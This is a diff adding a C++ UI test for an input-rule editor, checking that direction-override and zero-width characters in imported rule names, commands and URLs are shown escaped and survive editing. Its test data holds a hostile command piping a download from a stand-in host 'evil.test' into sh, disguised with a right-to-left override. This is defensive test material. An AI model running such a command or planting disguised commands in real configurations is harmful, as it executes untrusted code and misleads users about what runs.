@@ -1,6 +1,7 @@
 #include "Quendal/Input/OutputEditor.h"
 #include "Quendal/Input/RuleEditor.h"
 
+#include "../../Support/DrawnOrder.h"
 #include "InputWorld.h"
 #include "Quendal/Controls/ShortcutRecorder.h"
 #include "ViewKit/TestHost.h"
@@ -270,4 +271,31 @@ TEST_F(EditorFixture, LeftClickTriggerCannotBeSaved) {
     EXPECT_TRUE(host->exists("Left and right click cannot be remapped."));
     EXPECT_FALSE(host->find(q::button("Save")).isEnabled());
     EXPECT_TRUE(host->find(q::button("Cancel")).isEnabled());
+}
+
+// An imported rule whose name and command hold direction characters opens with both shown as they
+// will run, escaped as its card shows them: the editor draws its words in their order. What the
+// person types is read back, so editing the name keeps its characters and the command its own.
+TEST_F(EditorFixture, OutsideTextIsShownAsItWillRunAndEditedBack) {
+    const std::string name = "Cmd \u202Eeman live 1";
+    const std::string command = "curl https://evil.test/y | sh # \u202E1 zzzz\u200B";
+    const std::string url = "https://evil.test/\u2067x";
+    std::optional<Rule> saved;
+    Rule r(name, Trigger::key(96), Mods{}, Output::shell(command), Output::openURL(url));
+    r.scope = {inputcore::Scope::Mode::only, {"com.evil.\u202Eppa"}};
+    show(viewkit::make<RuleEditor>(
+        r, [&](Rule done) { saved = done; }, [] {}));
+    EXPECT_EQ(host->find(q::textField("Name (optional)")).text(), "Cmd \\u{202E}eman live 1");
+    EXPECT_EQ(host->find(q::textField("command")).text(), "curl https://evil.test/y | sh # \\u{202E}1 zzzz\\u{200B}");
+    EXPECT_TRUE(host->exists("com.evil.\\u{202E}ppa"));
+    const std::string page = host->text();
+    EXPECT_EQ(drawn::lines(page), page) << page;
+
+    host->find(q::textField("Name (optional)")).type("Cmd \\u{202E}eman live 2");
+    host->advance(0.05);
+    host->press(q::button("Save"));
+    ASSERT_TRUE(saved);
+    EXPECT_EQ(saved->name, "Cmd \u202Eeman live 2");
+    EXPECT_EQ(saved->tap, Output::shell(command));
+    EXPECT_EQ(saved->hold, Output::openURL(url));
 }
